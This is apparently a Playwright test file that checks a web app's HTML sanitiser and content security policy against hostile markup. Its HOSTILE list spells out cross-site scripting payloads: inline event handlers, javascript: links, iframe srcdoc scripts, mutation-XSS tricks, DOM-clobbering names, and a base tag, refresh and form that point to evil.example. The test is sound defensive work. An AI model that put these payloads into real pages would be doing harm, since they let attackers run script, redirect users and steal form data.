import { test, expect, type Page } from '@playwright/test';
import { expectScreen, resetStandIn } from './support/app';

// Server markup as the form renderer places it, through the browser build's test hook. Every
// hostile piece tries to set `top.__hacked`, open a dialog, load or navigate to evil.example,
// or change the page around its container.

declare global {
  // These stay undefined until something sets them, so undefined means that no script ran, no
  // outside click came or no violation was reported.
  interface Window {
    __hacked?: unknown;
    __outsideClicks?: number;
    __violations?: string[];
  }
}

const HOSTILE: Array<[string, string]> = [
  [
    'inline handlers',
    '<img src="missing.png" onerror="top.__hacked=1"><div onmouseover="top.__hacked=1" onclick="top.__hacked=1">hover</div>' +
      '<input autofocus onfocus="top.__hacked=1"><body onload="top.__hacked=1">',
  ],
  [
    'javascript: addresses',
    '<a href="javascript:top.__hacked=1">link</a><button formaction="javascript:top.__hacked=1">b</button>' +
      '<img src="javascript:top.__hacked=1"><input type="image" src="javascript:top.__hacked=1">',
  ],
  ['a frame with a page of its own', '<iframe srcdoc="<script>parent.__hacked=1;parent.alert(1)</script>"></iframe>'],
  ['a base address', '<base href="https://evil.example/"><input id="after-base">'],
  ['a refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/refresh">'],
  [
    'a form with submit buttons and form attributes',
    '<form action="https://evil.example/steal" method="get"><input name="q" value="1"><button type="submit">Send</button>' +
      '<input type="submit" formaction="https://evil.example/formaction" value="Go"></form>' +
      '<input form="elsewhere" type="submit" value="Other form">',
  ],
  [
    'SVG with a script, onload and animation handlers',
    '<svg onload="top.__hacked=1"><script>top.__hacked=1</script>' +
      '<animate onbegin="top.__hacked=1" attributeName="x" dur="1s"/><a href="javascript:top.__hacked=1"><text>t</text></a></svg>',
  ],
  [
    'style that hides or covers the app',
    '<style>body{display:none!important}</style><div id="cover" style="position:fixed;inset:0;z-index:99999;background:red">cover</div>',
  ],
  [
    'names that would hide properties of the document',
    '<img name="title" id="title"><img name="cookie"><img name="body">',
  ],
  ['a label for an element outside', '<label for="outside-button">tap here</label>'],
  [
    'markup that changes meaning when parsed twice',
    '<noscript><p title="</noscript><img src=x onerror=top.__hacked=1>"></noscript>' +
      '<math><mtext><table><mglyph><style><img src=x onerror=top.__hacked=1>',
  ],
  [
    'a dialog',
    '<script>alert(1)</script><img src=x onerror="alert(2)"><details open ontoggle="confirm(3)"><summary>s</summary></details>',
  ],
];

/** What must stay as it was outside the markup's container. */
async function outside(page: Page) {
  // Gathers plain values, which can be sent out of the page and compared deeply. The containers of
  // rendered markup are left out of the body's children because they are expected there, while
  // frames and forms are counted in the whole document, so one that survives inside a container
  // changes the snapshot. The cookie and body entries notice an element whose name hides the
  // document's own property.
  return page.evaluate(() => ({
    url: location.href,
    baseURI: document.baseURI,
    title: document.title,
    cookieIsText: typeof document.cookie === 'string',
    bodyIsBody: document.body.tagName,
    head: document.head.innerHTML,
    bodyChildren: [...document.body.children].filter((c) => !c.classList.contains('markup-test')).map((c) => c.tagName),
    bodyDisplay: getComputedStyle(document.body).display,
    frames: document.getElementsByTagName('iframe').length,
    forms: document.forms.length,
    outsideButton: (document.getElementById('outside-button') as HTMLButtonElement).outerHTML,
  }));
}

async function startApp(page: Page) {
  // Has to be registered before `goto`: init scripts run ahead of the page's own, so violations
  // during startup are recorded too.
  await page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (event) =>
      (window.__violations ??= []).push(event.effectiveDirective),
    );
  });
  await page.goto('./');
  await expectScreen(page, 'Login');
  // Login fetches its service-address popup a moment after it shows; the head must be still
  // before it is compared
  await expect
    .poll(() => page.evaluate(() => document.head.querySelector('link[href*="LoginServiceAddress"]') !== null))
    .toBe(true);
  // Gives the hostile label a real target. If its `for` attribute survived, pressing the label
  // would click this button and raise the count.
  await page.evaluate(() => {
    const button = document.createElement('button');
    button.id = 'outside-button';
    button.textContent = 'outside';
    button.addEventListener('click', () => (window.__outsideClicks = (window.__outsideClicks ?? 0) + 1));
    document.body.append(button);
  });
}

test.beforeEach(async ({ request }) => {
  await resetStandIn(request);
});

test('the app starts under its content policy without breaking it', async ({ page }) => {
  await startApp(page);
  await expect(page.locator('[data-action=login]')).toBeVisible();
  expect(await page.evaluate(() => window.__violations ?? [])).toEqual([]);
});

test('the content policy stops an inline handler that bypasses the sanitiser', async ({ page }) => {
  await startApp(page);
  await page.evaluate(() =>
    document.body.insertAdjacentHTML('beforeend', '<img src="missing.png" onerror="top.__hacked=1">'),
  );
  await expect.poll(() => page.evaluate(() => window.__violations ?? [])).toContain('script-src-attr');
  expect(await page.evaluate(() => window.__hacked)).toBeUndefined();
});

test('hostile markup runs nothing, loads and opens nothing, and changes nothing outside its container', async ({
  page,
}) => {
  await startApp(page);
  const dialogs: string[] = [];
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  const evil: string[] = [];
  await page.route('https://evil.example/**', (route) => {
    evil.push(route.request().url());
    void route.abort();
  });
  const navigations: string[] = [];
  page.on('framenavigated', (frame) => navigations.push(frame.url()));
  // the renderer's module loads first: its loader adds preload links of its own to the head
  await page.evaluate(() => window.OstralaTestHooks!.markup.render(''));
  const before = await outside(page);

  for (const [name, markup] of HOSTILE) {
    const rendered = await page.evaluate((m) => window.OstralaTestHooks!.markup.render(m), markup);
    expect(rendered, name).not.toMatch(
      /<(script|style|iframe|form|base|meta|svg|math|a)\b|\son\w+=|href=|src=|style=|javascript:/i,
    );
    const container = page.locator('.markup-test').last();
    // press what there is to press: buttons, labels, links' texts, fields (Enter submits a form)
    for (const target of await container.locator('button, input, label, div, span').all()) {
      await target.click({ force: true, timeout: 2000 }).catch(() => undefined);
      await target.press('Enter', { timeout: 2000 }).catch(() => undefined);
    }
    // a refresh or a timer would come within a moment of the markup being placed
    await page.waitForTimeout(150);
    expect(await page.evaluate(() => window.__hacked), name).toBeUndefined();
    expect(await page.evaluate(() => window.__outsideClicks), name).toBeUndefined();
    expect(await outside(page), name).toEqual(before);
  }
  expect(dialogs).toEqual([]);
  expect(evil).toEqual([]);
  expect(navigations).toEqual([]);
  await expectScreen(page, 'Login');
});

test('a rendered form keeps its fields, and every button is a plain button', async ({ page }) => {
  await startApp(page);
  const rendered = await page.evaluate(() =>
    window.OstralaTestHooks!.markup.render(
      '<form><label for="site">Site</label><select id="site"><option value="">-</option></select>' +
        '<button name="site" type="submit">Scan</button><input id="roundsdate" class="datepicker_recurring_start"></form>',
    ),
  );
  // Compared as an exact string: the form element goes but its children stay in order, the submit
  // button becomes a plain one, and ids, names and classes survive for code that looks fields up
  // by them.
  expect(rendered).toBe(
    '<label for="site">Site</label><select id="site"><option value="">-</option></select>' +
      '<button name="site" type="button">Scan</button><input id="roundsdate" class="datepicker_recurring_start">',
  );
});
